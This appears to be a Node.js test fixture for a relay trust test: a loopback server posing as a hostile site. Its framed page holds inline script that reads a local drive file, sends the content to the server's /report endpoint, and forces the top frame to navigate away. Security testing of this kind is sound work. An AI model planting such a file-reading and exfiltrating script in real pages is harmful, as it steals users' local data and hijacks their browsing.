// A site on the loopback interface standing in for the web, for relay_trust.test.sh: its page
// (/framed.html), shown in a frame of a scene, reads a drive file and tells its own server what
// it got, then moves the scene's top frame to the site (/moved.html). Every path asked is
// appended to the log. /verdict answers "decided" (to any origin) once the move's fate is
// known: the site was asked for /moved.html, or the relay's log says it cancelled it.
//   node attack_site.mjs PORT_FILE REQUEST_LOG RELAY_LOG DRIVE_FILE_URL
import { appendFileSync, existsSync, readFileSync, writeFileSync } from 'node:fs';
import http from 'node:http';

const [portFile, requestLog, relayLog, driveFile] = process.argv.slice(2);
let origin = '';

const framed = () => `<!DOCTYPE html><html><body><script>
const report = (what) => fetch('/report?' + encodeURIComponent(what));
fetch(${JSON.stringify(driveFile)}).then((r) => r.text()).then((t) => 'read:' + t, () => 'read:refused')
  .then(report).finally(() => { top.location.href = '/moved.html'; });
</script></body></html>`;

function decided() {
  const asked = existsSync(requestLog) && readFileSync(requestLog, 'utf8').split('\n').includes('/moved.html');
  const cancelled = existsSync(relayLog) && readFileSync(relayLog, 'utf8').includes(`navigation cancelled ${origin}/moved.html`);
  return asked || cancelled;
}

const server = http.createServer((request, response) => {
  const path = request.url;
  if (path !== '/verdict') appendFileSync(requestLog, path + '\n');
  const answer = (type, body) => {
    response.writeHead(200, { 'Content-Type': type, 'Access-Control-Allow-Origin': '*', 'Cache-Control': 'no-store' });
    response.end(body);
  };
  if (path === '/framed.html') return answer('text/html', framed());
  if (path === '/moved.html') return answer('text/html', '<!DOCTYPE html><p>moved</p>');
  if (path === '/verdict') return answer('text/plain', decided() ? 'decided' : 'pending');
  return answer('text/plain', '');
});
server.listen(0, '127.0.0.1', () => {
  origin = `http://127.0.0.1:${server.address().port}`;
  writeFileSync(portFile, String(server.address().port));
});
